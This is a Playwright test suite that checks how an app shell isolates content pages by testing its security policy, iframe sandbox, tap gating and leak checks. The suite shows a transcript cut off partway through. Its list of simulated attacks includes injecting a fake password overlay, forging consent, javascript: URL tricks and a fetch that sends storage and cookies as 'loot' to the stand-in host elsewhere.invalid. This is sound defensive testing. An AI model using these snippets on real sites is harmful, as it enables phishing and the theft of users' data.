import { expect, test, type Page } from '@playwright/test';
import {
  claimHost,
  collectCrashReports,
  DebugLog,
  FIXTURE,
  LUMENO,
  openApp,
  openFromDrawer,
  pdfReaderOnTop,
  topPage,
  topWebView,
} from './support/app';
import { expectOneLoadPerRealTap, runUntapped } from './support/untapped';

/**
 * The last test wants this value as the a= parameter of the ping and event requests, and the one
 * below in no captured text at all.
 */
const LUMENO_APP_KEY = '5f0c8e2a-9b1d-4c7e-a3f6-2d8b71e4c905';
const LUMENO_REPORT_KEY = '3fa91c07';
const PDF_TILE = 'Click Here to Find Out How';
const WEB_TILE = /Lumeno 1 Click System/;

/**
 * Plain copies of two fields of the browser's event, because page.evaluate can hand back data but
 * not the event itself.
 */
interface Violation {
  directive: string;
  blocked: string;
}

/** Records every policy violation of the app's page, from its first line on. */
async function watchViolations(page: Page) {
  const consoleErrors: string[] = [];
  page.on('console', (m) => {
    // Console messages come from the content frames too, while the event list read below is the
    // main frame's alone. The two together cover more than either.
    if (m.type() === 'error' && /Content Security Policy/i.test(m.text())) consoleErrors.push(m.text());
  });
  // An init script runs before the document's own scripts, so violations during loading are
  // caught. It runs again at each navigation, which starts the list anew, and in each frame with a
  // list of that frame's own.
  await page.addInitScript(() => {
    const found: { directive: string; blocked: string }[] = [];
    // The test cannot reach a variable of the page's closure, so the list hangs on the window,
    // where a later evaluate finds it.
    (window as unknown as { violations: typeof found }).violations = found;
    document.addEventListener('securitypolicyviolation', (e) =>
      found.push({ directive: e.effectiveDirective, blocked: e.blockedURI }),
    );
  });
  // A function and not a result: the caller reads once its steps are done. consoleErrors is the
  // live array, which goes on filling until then.
  return async () => ({
    events: await page.evaluate(() => (window as unknown as { violations: Violation[] }).violations),
    consoleErrors,
  });
}

/** The directives of the policy the page carries. */
async function shellPolicy(page: Page): Promise<Map<string, string[]>> {
  // For example "img-src 'self' data:; object-src 'none';" gives img-src with two values and
  // object-src with one. The part after the last semicolon is empty and splits into a single empty
  // string, which the filter drops. A tag without content gives an empty map.
  const text = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  return new Map(
    (text ?? '')
      .split(';')
      .map((d) => d.trim().split(/\s+/))
      .filter((d) => d[0])
      .map(([name, ...values]) => [name, values]),
  );
}

test.describe('Content-Security-Policy of the app shell', () => {
  test('is strict: own scripts and workers only, the peers for connections, frames of the content origin and data:, no plugins', async ({
    page,
  }) => {
    await openApp(page, 'lumeno_traffic', { 'ads.interstitial': 'fail' });
    const policy = await shellPolicy(page);
    // The local server serves the content origin on its next port, and names it in the page.
    const app = new URL(page.url());
    const contentOrigin = `http://${app.hostname}:${Number(app.port) + 1}`;
    expect(await page.locator('meta[name="content-origin"]').getAttribute('content')).toBe(contentOrigin);
    expect(Object.fromEntries(policy)).toEqual({
      'default-src': ["'self'"],
      'script-src': ["'self'"],
      'worker-src': ["'self'"],
      'connect-src': [
        "'self'",
        `https://${LUMENO.remoteHost}`,
        `https://${LUMENO.dsnHost}`,
        'https://example.com',
        contentOrigin,
      ],
      // Never the shell's own origin: a frame keeps the origin of its page.
      'frame-src': [contentOrigin, 'data:'],
      'style-src': ["'self'", "'unsafe-inline'"],
      'img-src': ["'self'", 'data:'],
      'font-src': ["'self'", 'data:'],
      'object-src': ["'none'"],
      'base-uri': ["'self'"],
      'form-action': ["'self'"],
    });
    // The tag comes before anything it governs.
    const first = await page.evaluate(
      () => document.head.querySelector('meta[http-equiv], script, link, style')?.outerHTML,
    );
    expect(first).toContain('Content-Security-Policy');
  });

  test('the whole app runs without a violation: ads, consent, web pages, sub-pages, PDF, About, reports', async ({
    page,
  }) => {
    const violations = await watchViolations(page);
    const reports = await collectCrashReports(page, FIXTURE.dsnHost);
    await openApp(page, 'fixture', { consent: 'required', 'crash.sample': 'all', 'ads.interstitial': 'fail' });
    const form = page.getByRole('dialog', { name: 'Your privacy choices' });
    await form.getByRole('button', { name: 'Consent', exact: true }).click();
    await expect(form).toHaveCount(0);

    // Web page, its script navigations and a sub-page: the content runs its own inline code.
    await openFromDrawer(page, 'Field guide');
    await expect(topWebView(page).content.getByRole('heading', { name: 'Fixture page' })).toBeVisible();
    await topWebView(page).content.locator('#script-nav').click();
    await expect(topWebView(page).content.getByRole('heading', { name: 'Trails' })).toBeVisible();
    // The script's navigation is the frame's own history entry: back moves only the frame.
    await page.evaluate(() => history.back());
    await expect(topWebView(page).content.getByRole('heading', { name: 'Fixture page' })).toBeVisible();
    await topWebView(page).content.locator('#link-river').click();
    await expect(topWebView(page).content.getByRole('heading', { name: 'River walk' })).toBeVisible();
    await page.goBack();
    await page.goBack();

    // The PDF reader: pdf.js, its worker, its fonts and canvases.
    await openFromDrawer(page, 'Field documents');
    await topPage(page).getByRole('button', { name: 'leaflet.pdf' }).click();
    await expect(topPage(page).locator('[data-pdf-page="1"] canvas[data-rendered="true"]')).toBeVisible();
    await topPage(page).getByRole('button', { name: 'Back' }).click();
    await expect(topPage(page).getByRole('list', { name: 'Documents' })).toBeVisible();

    await openFromDrawer(page, 'About');
    await expect(topPage(page).getByRole('region', { name: 'About page' })).toBeVisible();

    // A crash report goes to the DSN's host.
    await page.evaluate(() => setTimeout(() => Promise.reject(new Error('checked by the policy test'))));
    await expect.poll(() => reports.map((r) => r.message)).toContain('Error: checked by the policy test');

    const seen = await violations();
    expect(seen.events).toEqual([]);
    expect(seen.consoleErrors).toEqual([]);
  });

  test('the shell refuses inline script, inline handlers and connections to other hosts', async ({ page }) => {
    const violations = await watchViolations(page);
    await page
      .context()
      .route(/^https:\/\/(example\.com|elsewhere\.invalid)\//, (r) =>
        r.fulfill({ status: 200, headers: { 'access-control-allow-origin': '*' }, body: '' }),
      );
    await openApp(page, 'lumeno_traffic', { 'ads.interstitial': 'fail' });
    await expect(topPage(page).getByRole('region', { name: 'Dashboard page' })).toBeVisible();
    const outcome = await page.evaluate(
      async (hosts) => {
        const w = window as unknown as { inlineRan?: boolean; handlerRan?: boolean };
        const s = document.createElement('script');
        s.textContent = 'window.inlineRan = true';
        document.head.append(s);
        const b = document.createElement('button');
        b.setAttribute('onclick', 'window.handlerRan = true');
        document.body.append(b);
        b.click();
        b.remove();
        const reach = async (url: string) => {
          try {
            await fetch(url, { mode: 'no-cors' });
            return true;
          } catch {
            return false;
          }
        };
        return {
          inlineRan: w.inlineRan === true,
          handlerRan: w.handlerRan === true,
          reached: Object.fromEntries(
            await Promise.all(hosts.map(async (h) => [h, await reach(`https://${h}/`)] as const)),
          ),
        };
      },
      [LUMENO.remoteHost, LUMENO.dsnHost, 'example.com', 'elsewhere.invalid'],
    );
    expect(outcome).toEqual({
      inlineRan: false,
      handlerRan: false,
      reached: { [LUMENO.remoteHost]: true, [LUMENO.dsnHost]: true, 'example.com': true, 'elsewhere.invalid': false },
    });
    const directives = (await violations()).events.map((v) => v.directive).sort();
    expect(directives).toEqual(['connect-src', 'script-src-attr', 'script-src-elem']);
  });
});

/**
 * Attacks a content page's own script can try on the app. Each runs inside the
 * page and answers what it got; "refused" means the browser threw or answered
 * nothing. Between them they try the shell's document, window, history,
 * storage, caches and file system, and sending what they find elsewhere.
 */
const ATTACKS: [string, () => Promise<unknown>][] = [
  ['read the shell document', async () => (window.parent as Window).document.title],
  [
    'put a full-screen overlay into the shell',
    async () => {
      const d = (window.parent as Window).document;
      const box = d.createElement('div');
      box.id = 'overlay-attack';
      box.textContent = 'Session expired: password';
      d.body.append(box);
      return 'placed';
    },
  ],
  [
    'listen to the taps on the shell',
    async () => {
      (window.parent as Window).addEventListener('click', () => {});
      return 'listening';
    },
  ],
  [
    'click an anchor made in the shell document',
    async () => {
      const a = (window.parent as Window).document.createElement('a');
      a.href = 'https://elsewhere.invalid/anchor';
      a.click();
      return 'clicked';
    },
  ],
  [
    'navigate the shell with its Navigation API',
    async () => {
      (window.parent as Window & { navigation: { navigate(u: string): unknown } }).navigation.navigate(
        'https://elsewhere.invalid/navigate',
      );
      return 'navigated';
    },
  ],
  [
    'lift the frame sandbox',
    async () => {
      if (!window.frameElement) return 'refused';
      window.frameElement.removeAttribute('sandbox');
      return 'lifted';
    },
  ],
  ['walk the shell history', async () => (window.parent as Window).history.go(-2)],
  [
    "walk the app's entries from the page's own history",
    async () => {
      history.go(-1);
      // No event tells a walk the browser refused (it drops it without a word): a walk it made would have
      // taken this document away within this time, and with it this answer.
      await new Promise((r) => setTimeout(r, 300));
      return 'walked';
    },
  ],
  [
    'move the top window',
    async () => {
      (window.top as Window).location.href = 'https://elsewhere.invalid/top';
      return 'moved';
    },
  ],
  ['open a pop-up', async () => (window.open('https://elsewhere.invalid/popup') === null ? 'refused' : 'opened')],
  ['read the consent string', async () => localStorage.getItem('consent.string')],
  [
    'forge the consent choice',
    async () => {
      localStorage.setItem('consent.choice', 'consented');
      return 'forged';
    },
  ],
  ['read the cookies', async () => document.cookie],
  [
    'find the shell page or its code in the caches it sees',
    async () => {
      const shell = location.ancestorOrigins[0];
      const found: string[] = [];
      for (const name of await caches.keys()) {
        for (const r of await (await caches.open(name)).keys()) {
          if (new URL(r.url).origin === shell || !/\/(downloaded_assets|assets)\//.test(r.url)) found.push(r.url);
        }
      }
      return found.length ? found : 'nothing';
    },
  ],
  ['open the private file system', async () => (await navigator.storage.getDirectory()).name],
  [
    'open the database',
    async () =>
      new Promise((ok, fail) => {
        const r = indexedDB.open('attack');
        r.onsuccess = () => ok('opened');
        r.onerror = () => fail(r.error);
      }),
  ],
  [
    'register a service worker whose scope reaches the shell',
    async () => {
      const app = new URL(location.pathname.replace(/downloaded_assets\/.*$/, ''), location.ancestorOrigins[0]).href;
      await navigator.serviceWorker.register(`${app}sw.js`, { scope: app });
      return 'registered';
    },
  ],
  [
    'register a worker of its own origin for every path of it',
    async () => {
      await navigator.serviceWorker.register(location.pathname.replace(/downloaded_assets\/.*$/, 'content_sw.js'), {
        scope: '/',
      });
      return 'registered';
    },
  ],
  [
    'open a pop-up, move the top window and read the shell from an embed inside the page',
    async () => {
      const embed = document.createElement('iframe');
      embed.src = 'https://embed.invalid/widget.html';
      const answer = new Promise((ok) =>
        window.addEventListener('message', (e) => e.source === embed.contentWindow && ok(e.data)),
      );
      document.body.append(embed);
      const got = await answer;
      embed.remove();
      return got;
    },
  ],
  [
    "frame the same page from the app's own origin",
    async () => {
      const inner = document.createElement('iframe');
      inner.src = new URL(location.pathname, location.ancestorOrigins[0]).href;
      document.body.append(inner);
      await new Promise((r) => inner.addEventListener('load', r, { once: true }));
      return 'framed';
    },
  ],
  [
    'post a form built in the shell document',
    async () => {
      const f = (window.parent as Window).document.createElement('form');
      f.action = 'https://elsewhere.invalid/form';
      f.method = 'post';
      (window.parent as Window).document.body.append(f);
      f.submit();
      return 'posted';
    },
  ],
  [
    'send what the app keeps elsewhere',
    async () => {
      const loot = JSON.stringify({ storage: { ...localStorage }, cookie: document.cookie });
      await fetch(`https://elsewhere.invalid/loot?${encodeURIComponent(loot)}`, { mode: 'no-cors' });
      return 'sent';
    },
  ],
  [
    'run javascript: links, in any case and tab-obfuscated',
    async () => {
      for (const href of [
        'javascript:parent.document.title="owned"',
        'JavaScript:parent.document.title="owned"',
        'java\tscript:parent.document.title="owned"',
      ]) {
        const a = document.createElement('a');
        a.href = href;
        document.body.append(a);
        a.click();
        a.remove();
      }
      return 'clicked';
    },
  ],
  [
    'run a javascript: URL by script',
    async () => {
      location.href = 'javascript:parent.document.title="owned"';
      return 'set';
    },
  ],
  [
    'post a forged link message from a frame of its own',
    async () => {
      const inner = document.createElement('iframe');
      inner.srcdoc = `<script>parent.parent.postMessage({channel:'web-view',kind:'link',href:'zorbelv3://pdfreader_1700000001_aaaaaaaaaa',url:'x'},'*')</script>`;
      // Its script has posted by the time it has loaded.
      const loaded = new Promise((r) => inner.addEventListener('load', r, { once: true }));
      document.body.append(inner);
      await loaded;
      inner.remove();
      return 'posted';
    },
  ],
  [
    'post malformed messages',
    async () => {
      for (const m of [null, 'x', { channel: 'web-view' }, { channel: 'web-view', kind: 'touch', phase: 'start' }]) {
        parent.postMessage(m, '*');
      }
      return 'posted';
    },
  ],
];

/** What a third-party embed inside a content page tries, and tells the page it got. */
const EMBED = `<!doctype html><script>
  const got = {};
  try { got.popup = window.open('https://elsewhere.invalid/embed-popup') === null ? 'refused' : 'opened'; } catch { got.popup = 'refused'; }
  try { top.location.href = 'https://elsewhere.invalid/embed-top'; got.top = 'asked'; } catch { got.top = 'refused'; }
  try { got.shell = top.document.title; } catch { got.shell = 'refused'; }
  parent.postMessage(got, '*');
</script>`;

/** The fixture app after the user consented (the consent string is stored), on its field guide page. */
async function openGuideWithConsent(page: Page) {
  await openApp(page, 'fixture', { 'ads.interstitial': 'fail', consent: 'required' });
  await page
    .getByRole('dialog', { name: 'Your privacy choices' })
    .getByRole('button', { name: 'Consent', exact: true })
    .click();
  await openFromDrawer(page, 'Field guide');
  const view = topWebView(page);
  // Waits for the page's own content, so that callers can run code in the frame at once.
  await expect(view.content.getByRole('heading', { name: 'Fixture page' })).toBeVisible();
  return view;
}

/** The guide on top, with the pop-ups its context opens counted and the pop-up's host answered. */
async function openGuideCountingPopups(page: Page) {
  let popups = 0;
  page.context().on('page', () => popups++);
  await page.context().route(/elsewhere\.invalid/, (r) => r.fulfill({ status: 204 }));
  const view = await openGuideWithConsent(page);
  return { view, log: new DebugLog(page), popups: () => popups };
}

test.describe('the web view', () => {
  // The content origin may register workers of its own: the attacks on the shell's go through them.
  test.use({ serviceWorkers: 'allow' });

  test("a content page's script reaches nothing of the app: every attack is refused or sees nothing", async ({
    page,
  }) => {
    let popups = 0;
    page.context().on('page', () => popups++);
    const away: string[] = [];
    await page.context().route(/elsewhere\.invalid/, (r) => {
      away.push(r.request().url());
      return r.fulfill({ status: 204 });
    });
    // Past the app's own answers for outside hosts, so that every request there is seen.
    claimHost(page, 'elsewhere.invalid');
    claimHost(page, 'embed.invalid');
    await page.route('https://embed.invalid/**', (r) => r.fulfill({ contentType: 'text/html', body: EMBED }));
    const view = await openGuideWithConsent(page);
    // Its own origin, so the page's storage and cookies work: never the shell's.
    const sandbox = ((await view.frame.getAttribute('sandbox')) ?? '').split(/\s+/).sort();
    expect(sandbox).toEqual(['allow-forms', 'allow-same-origin', 'allow-scripts']);
    const appOrigin = new URL(page.url()).origin;
    expect(new URL((await view.url()) ?? '').origin).not.toBe(appOrigin);

    const appUrl = page.url();
    const shellState = () =>
      page.evaluate(async () => ({
        title: document.title,
        history: history.length,
        storage: JSON.stringify({ ...localStorage }),
        workers: (await navigator.serviceWorker.getRegistrations()).map((r) => r.scope),
      }));
    const before = await shellState();
    expect(before.storage).toContain('consent.choice');
    const frame = await view.shownFrame();
    const outcomes: Record<string, unknown> = {};
    for (const [name, attack] of ATTACKS) {
      outcomes[name] = await runUntapped(page, frame, attack).then(
        (v) => v,
        () => 'refused',
      );
    }
    const refused = (names: string[]) => Object.fromEntries(names.map((n) => [n, 'refused']));
    // The page's own storage, script and links work in the page: those rows ran, to no effect on the app.
    const ownOrigin = {
      // The browser has no entry of the page's to go back to, and keeps a sandboxed frame off the app's.
      "walk the app's entries from the page's own history": 'walked',
      'read the consent string': null,
      'forge the consent choice': 'forged',
      'read the cookies': '',
      'find the shell page or its code in the caches it sees': 'nothing',
      'open the private file system': '',
      'open the database': 'opened',
      'send what the app keeps elsewhere': 'sent',
      'open a pop-up, move the top window and read the shell from an embed inside the page': {
        popup: 'refused',
        top: 'refused',
        shell: 'refused',
      },
      "frame the same page from the app's own origin": 'framed',
      'run javascript: links, in any case and tab-obfuscated': 'clicked',
      'run a javascript: URL by script': 'set',
      'post a forged link message from a frame of its own': 'posted',
      'post malformed messages': 'posted',
    };
    expect(outcomes).toEqual({
      ...refused(ATTACKS.map(([n]) => n).filter((n) => !(n in ownOrigin))),
      ...ownOrigin,
    });

    // Every refusal above is the browser's answer to the call itself (a throw, a null): nothing is left to come.
    expect(page.url()).toBe(appUrl);
    // The shell's storage, history and workers are as they were; what the page sent held only its own.
    expect(await shellState()).toEqual(before);
    await expect(page.locator('#overlay-attack')).toHaveCount(0);
    const loot = JSON.stringify({ storage: { 'consent.choice': 'consented' }, cookie: '' });
    expect(away).toEqual([`https://elsewhere.invalid/loot?${encodeURIComponent(loot)}`]);
    expect(popups).toBe(0);
    // The app's own page inside the content page was refused its frame: nothing of the app's origin runs under it.
    const framed = page.frames().filter((f) => f !== page.mainFrame() && f.url().startsWith(appOrigin));
    expect(framed).toEqual([]);
    // The forged message from another frame opened nothing.
    await expect(page.locator('.route-page')).toHaveCount(2);
    await expect(topPage(page).getByRole('region', { name: 'Web view page' })).toBeVisible();
    await expect(view.content.getByRole('heading', { name: 'Fixture page' })).toBeVisible();
  });

  test('the app keeps no cookie for a content page to read; a cookie of one host name is shared by its ports', async ({
    page,
  }) => {
    const view = await openGuideWithConsent(page);
    // Consent, ads, the remote service and a web page later: the app's origin wrote no cookie.
    expect(await page.context().cookies()).toEqual([]);
    expect(await view.content.locator('body').evaluate(() => document.cookie)).toBe('');
    // Cookies ignore ports: on one loopback address the shell's origin sees what a content page writes, as
    // it would under one host name. The app never reads one; a deployment gives the content a host name of
    // its own, which keeps a page's cookies from the app's host.
    await view.content.locator('body').evaluate(() => (document.cookie = 'stove=lit; path=/'));
    expect(await page.evaluate(() => document.cookie)).toBe('stove=lit');
    expect((await page.context().cookies()).map((c) => [c.name, c.domain])).toEqual([['stove', '127.0.0.1']]);
  });

  test('content pages keep their own policy and run their own code; the shell policy is not in them', async ({
    page,
  }) => {
    await openApp(page, 'fixture', { 'ads.interstitial': 'fail' });
    await openFromDrawer(page, 'Field guide');
    const view = topWebView(page);
    await expect(view.content.getByRole('heading', { name: 'Fixture page' })).toBeVisible();
    const frame = await view.shownFrame();
    const inside = await frame.evaluate(() => {
      const s = document.createElement('script');
      s.textContent = 'window.inlineRan = true';
      document.head.append(s);
      return {
        ownPolicy: document.querySelector('meta[http-equiv="Content-Security-Policy"]') !== null,
        inlineRan: (window as unknown as { inlineRan?: boolean }).inlineRan === true,
        origin: origin,
      };
    });
    expect(inside).toEqual({ ownPolicy: false, inlineRan: true, origin: new URL((await view.url()) ?? '').origin });
  });
});

test.describe("a content page's messages are requests", () => {
  test("without a tap in its frame a page navigates a few times a minute and never spends the drawer's tap; a tap navigates once", async ({
    page,
  }) => {
    let popups = 0;
    page.context().on('page', () => popups++);
    const frame = await (await openGuideWithConsent(page)).shownFrame();
    const log = new DebugLog(page);
    await runUntapped(page, frame, () => {
      const post = (m: object) => parent.postMessage({ channel: 'web-view', ...m }, '*');
      // Right after the drawer's tap: a launch the page asks for would open a pop-up on that tap.
      post({ kind: 'link', href: 'https://elsewhere.invalid/pop', url: 'https://elsewhere.invalid/pop' });
      const notes = document.querySelector<HTMLAnchorElement>('#link-notes');
      for (let i = 0; i < 100; i++) {
        post({ kind: 'tap' });
        post({ kind: 'link', href: 'zorbelv3://custompage_1700000003_cccccccccc', url: 'x' });
        notes?.click();
      }
    });
    // No launch opened on the drawer's tap, one of the rest opened the notes, and the guide under them
    // asks in vain from then on (each message is read in order: the last ones went the way of the first).
    await expect.poll(() => log.lines).toContain('Navigation dropped: its page is not on top');
    await expect(page.locator('.route-page')).toHaveCount(3);
    expect(popups).toBe(0);
  });

  test('a page under another one opens nothing, and a tap in the page on top opens one page', async ({ page }) => {
    const view = await openGuideWithConsent(page);
    const guide = await view.shownFrame();
    await view.content.locator('#link-pdf').click();
    await expect(pdfReaderOnTop(page)).toBeVisible();
    const log = new DebugLog(page);
    await runUntapped(page, guide, () => {
      parent.postMessage(
        { channel: 'web-view', kind: 'link', href: 'zorbelv3://custompage_1700000003_cccccccccc', url: 'x' },
        '*',
      );
      document.querySelector<HTMLAnchorElement>('#link-notes')?.click();
    });
    // Both asked: the posted link and the clicked one.
    await expect.poll(() => log.lines.filter((l) => l === 'Navigation dropped: its page is not on top').length).toBe(2);
    await expect(page.locator('.route-page')).toHaveCount(3);
    await expect(pdfReaderOnTop(page)).toBeVisible();
  });

  test('a page takes no focus from the app without a tap, and is inert while the search bar lies over it', async ({
    page,
  }) => {
    const frame = await (await openGuideWithConsent(page)).shownFrame();
    await runUntapped(page, frame, () => {
      const input = document.createElement('input');
      input.id = 'thief';
      document.body.append(input);
      let tries = 0;
      setInterval(() => {
        input.focus();
        document.body.dataset.tries = String(++tries);
      }, 100);
    });
    /** Waits for ten more of the page's tries. */
    const tenMoreTries = async () => {
      const tries = () => runUntapped(page, frame, () => Number(document.body.dataset.tries ?? 0));
      const from = await tries();
      await expect.poll(tries).toBeGreaterThanOrEqual(from + 10);
    };
    // Right after the drawer's tap, and on past its activation.
    await tenMoreTries();
    expect(await runUntapped(page, page, () => document.activeElement?.localName)).not.toBe('iframe');
    const top = topPage(page);
    await top.getByRole('button', { name: 'Search', exact: true }).click();
    const field = top.getByRole('textbox', { name: 'Search' });
    await expect(field).toBeFocused();
    // The page's timer keeps trying, right after the tap on Search: the page under the bar is inert.
    await expect(topPage(page).locator('.web-view-host')).toHaveAttribute('inert');
    await tenMoreTries();
    await expect(field).toBeFocused();
    // Every key reaches the search field, none the page's input, while the page's timer keeps trying.
    await page.keyboard.type('ridge', { delay: 120 });
    await expect(field).toHaveValue('ridge');
    // Past the page's own focus(), with another window's: the app takes the keys back.
    await runUntapped(page, frame, () => {
      const other = document.createElement('iframe');
      document.body.append(other);
      const focus = (other.contentWindow as Window & typeof globalThis).HTMLElement.prototype.focus;
      setTimeout(() => {
        focus.call(document.querySelector('#thief'));
        document.body.dataset.stolen = 'yes';
      }, 100);
    });
    // Once the theft has been made (late, on a loaded machine) and the app has taken the focus back.
    await expect.poll(() => runUntapped(page, frame, () => document.body.dataset.stolen)).toBe('yes');
    await expect.poll(() => runUntapped(page, frame, () => document.hasFocus())).toBe(false);
    await page.keyboard.type(' top');
    await expect(field).toHaveValue('ridge top');
    expect(await runUntapped(page, frame, () => document.querySelector<HTMLInputElement>('#thief')?.value)).toBe('');
  });

  test("a page's own history entries never join the app's: after 1,000 of them one back goes back one app page", async ({
    page,
  }) => {
    const view = await openGuideWithConsent(page);
    const frame = await view.shownFrame();
    const before = await page.evaluate(() => history.length);
    const inside = await runUntapped(page, frame, () => {
      for (let i = 0; i < 1000; i++) history.pushState({ step: i }, '', `#step-${i}`);
      const spa = { hash: location.hash, state: history.state as unknown };
      for (const section of ['one', 'two']) location.hash = section;
      // A pushState of another window's, past the page's own.
      const other = document.createElement('iframe');
      document.body.append(other);
      const push = (other.contentWindow as Window & typeof globalThis).History.prototype.pushState;
      push.call(history, { step: 'other' }, '', '#other');
      other.remove();
      return { spa, hash: location.hash, length: history.length };
    });
    // The page's address and state move as it asked, in its one entry.
    expect(inside).toEqual({ spa: { hash: '#step-999', state: { step: 999 } }, hash: '#two', length: before });
    expect(await page.evaluate(() => history.length)).toBe(before);
    await page.goBack();
    await expect(page.locator('.route-page')).toHaveCount(1);
    await expect(topPage(page).getByRole('region', { name: 'Dashboard page' })).toBeVisible();
  });

  test('a page cannot go full screen, even on a tap', async ({ page }) => {
    const view = await openGuideWithConsent(page);
    await view.content.locator('body').click();
    const outcome = await view.content.locator('body').evaluate(() =>
      document.documentElement.requestFullscreen().then(
        () => 'full screen',
        () => 'refused',
      ),
    );
    expect(outcome).toBe('refused');
    expect(await view.content.locator('body').evaluate(() => document.fullscreenEnabled)).toBe(false);
  });

  test('a page flooding the app with messages is taken down for the error page; the toolbar answers meanwhile', async ({
    page,
  }) => {
    const frame = await (await openGuideWithConsent(page)).shownFrame();
    await runUntapped(page, frame, () => {
      const big = 'x'.repeat(1024 * 1024);
      setInterval(() => {
        for (let i = 0; i < 500; i++) {
          parent.postMessage(
            { channel: 'web-view', kind: 'touch', phase: 'move', y: i, touches: 1, atTop: false },
            '*',
          );
        }
        for (let i = 0; i < 5; i++) {
          parent.postMessage(
            { channel: 'web-view', kind: 'touch', phase: 'move', y: 0, touches: 1, atTop: false, big },
            '*',
          );
        }
      }, 10);
    });
    await expect(topWebView(page).content.getByRole('heading', { name: 'This page is not available' })).toBeVisible({
      timeout: 8000,
    });
    await topPage(page).getByRole('button', { name: 'Back' }).click({ timeout: 3000 });
    await expect(page.locator('.route-page')).toHaveCount(1);
  });
});

test('the report key is in no log line, request or crash report; the app key is sent; ads raise no violation', async ({
  page,
}) => {
  // All four listeners come before the app opens, so that its first requests and console lines are
  // captured too.
  const violations = await watchViolations(page);
  const texts: string[] = [];
  page.on('console', (m) => texts.push(m.text()));
  // Address and body go into one string, so a single search finds a key in either. A request
  // without a body adds an empty one.
  page.on('request', (r) => texts.push(`${r.url()}\n${r.postData() ?? ''}`));
  const reports = await collectCrashReports(page, LUMENO.dsnHost);
  await openApp(page, 'lumeno_traffic', { 'crash.sample': 'all' });
  // An impression sends the signed report, whose request the crash reporter then keeps as a breadcrumb.
  const tile = topPage(page).getByRole('button', { name: PDF_TILE });
  await expect(topPage(page).getByRole('group', { name: 'Test native ad' })).toBeVisible();
  await tile.click();
  // The interstitial is not set to fail in this test, so it stands between the tile and the reader
  // and has to be closed first.
  await page.getByRole('dialog', { name: 'Test interstitial ad' }).getByRole('button', { name: 'Close ad' }).click();
  await expect(pdfReaderOnTop(page)).toBeVisible();
  await page.goBack();
  await topPage(page).getByRole('button', { name: WEB_TILE }).click();
  await expect(topPage(page).getByRole('region', { name: 'Web view page' })).toBeVisible();
  // Thrown after the ads and pages above, so that the reports they sent are already among the
  // breadcrumbs of this crash.
  await page.evaluate(() => setTimeout(() => Promise.reject(new Error('after a report'))));
  await expect.poll(() => reports.map((r) => r.message)).toContain('Error: after a report');

  // The crash report's own request. If there is none the empty string makes the next check fail,
  // instead of letting the later ones pass on nothing.
  const envelope = texts.find((t) => t.startsWith(`https://${LUMENO.dsnHost}/`) && t.includes('after a report')) ?? '';
  // Shows that the crash report does carry the signed report's address. Only then does the absence
  // of the report key below say something.
  expect(envelope).toContain('/v3/event/');
  expect(envelope).toContain('breadcrumbs');
  // every() is true for an empty list, but the envelope found above contains /v3/event/ and is
  // itself one of these texts, so there is at least one to check.
  expect(
    texts
      .filter((t) => t.includes('/v3/ping/') || t.includes('/v3/event/'))
      .every((t) => t.includes(`a=${LUMENO_APP_KEY}`)),
  ).toBe(true);
  // Comparing the filtered list with an empty one prints the offending text when it fails, which a
  // plain true or false would not.
  expect(texts.filter((t) => t.includes(LUMENO_REPORT_KEY))).toEqual([]);
  expect(reports.filter((r) => JSON.stringify(r).includes(LUMENO_REPORT_KEY))).toEqual([]);
  expect(await violations()).toEqual({ events: [], consoleErrors: [] });
});

/** The guide's page moved, by its own script and no tap, to a page beside it in its folder. */
async function openBesideGuide(page: Page, file: string) {
  const view = await openGuideWithConsent(page);
  await runUntapped(page, await view.shownFrame(), (to) => (location.href = to), file);
  await expect.poll(async () => (await view.url()) ?? '').toMatch(new RegExp(`${file}$`));
  return view;
}

const ERROR_PAGE = 'This page is not available';
const DROPPED = 'Navigation dropped: no tap in the page started it, and more than 3 came within a minute';

test.describe('a content page stays in its bounds', () => {
  test('a page that spins for good neither freezes the app nor stays: back answers, then the error page', async ({
    page,
  }) => {
    const log = new DebugLog(page);
    const view = await openGuideWithConsent(page);
    await runUntapped(page, await view.shownFrame(), () => {
      setTimeout(() => {
        for (;;);
      });
    });
    // In a process of its own, the page's loop leaves the app's thread free.
    await expect.poll(() => log.lines).toContain('Web page removed: it stopped answering');
    await expect(topWebView(page).content.getByRole('heading', { name: ERROR_PAGE })).toBeVisible();
    await topPage(page).getByRole('button', { name: 'Back' }).click({ timeout: 3000 });
    await expect(page.locator('.route-page')).toHaveCount(1);
  });

  test('a page that says it was tapped gets no tap: it loads itself a few times a minute, and once on a real tap', async ({
    page,
  }) => {
    const log = new DebugLog(page);
    // The guide's move to the page is one of the few navigations a minute without a tap.
    const view = await openBesideGuide(page, 'attack_forged_taps.html');
    await expect.poll(() => log.lines).toContain(DROPPED);
    await expectOneLoadPerRealTap(page, view);
    await expect(page.locator('.route-page')).toHaveCount(2);
  });

  test("the app's own taps are never lent to a page that takes the focus after them", async ({ page }) => {
    const { view, log, popups } = await openGuideCountingPopups(page);
    await runUntapped(page, await view.shownFrame(), () => {
      const other = document.createElement('iframe');
      document.body.append(other);
      const focus = (other.contentWindow as Window & typeof globalThis).HTMLElement.prototype.focus;
      const input = document.createElement('input');
      document.body.append(input);
      const url = 'https://elsewhere.invalid/pop';
      setInterval(() => {
        focus.call(input);
        parent.postMessage({ channel: 'web-view', kind: 'tap' }, '*');
        parent.postMessage({ channel: 'web-view', kind: 'link', href: url, url }, '*');
      }, 20);
    });
    const search = topPage(page).getByRole('button', { name: 'Search', exact: true });
    for (let tap = 0; tap < 5; tap++) {
      await search.click();
      await page.keyboard.press('Escape');
      await expect(search).toBeVisible();
    }
    // Every launch the page asked for after one of those taps was dropped, none opened on it.
    await expect.poll(() => log.lines.filter((l) => l.startsWith('Launch dropped')).length).toBeGreaterThan(0);
    expect(popups()).toBe(0);
  });

  test("a page that holds a tap of the user's gets nothing from it once the app is tapped after it", async ({
    page,
  }) => {
    const { view, log, popups } = await openGuideCountingPopups(page);
    // The page keeps the user's tap unspent and asks for its launch the moment the app takes the focus,
    // that is, right after the user's next tap in the app.
    await runUntapped(page, await view.shownFrame(), () => {
      const url = 'https://elsewhere.invalid/pop';
      window.addEventListener('blur', () =>
        parent.postMessage({ channel: 'web-view', kind: 'link', href: url, url }, '*'),
      );
    });
    await view.content.getByRole('heading', { name: 'Fixture page' }).tap();
    await expect.poll(() => runUntapped(page, page, () => document.activeElement?.localName)).toBe('iframe');
    await topPage(page).getByRole('button', { name: 'Search', exact: true }).click();
    await expect
      .poll(() => log.lines)
      .toContain(
        "Launch dropped: a page asked for it without a tap in the page, while the app's own tap was fresh: https://elsewhere.invalid/pop",
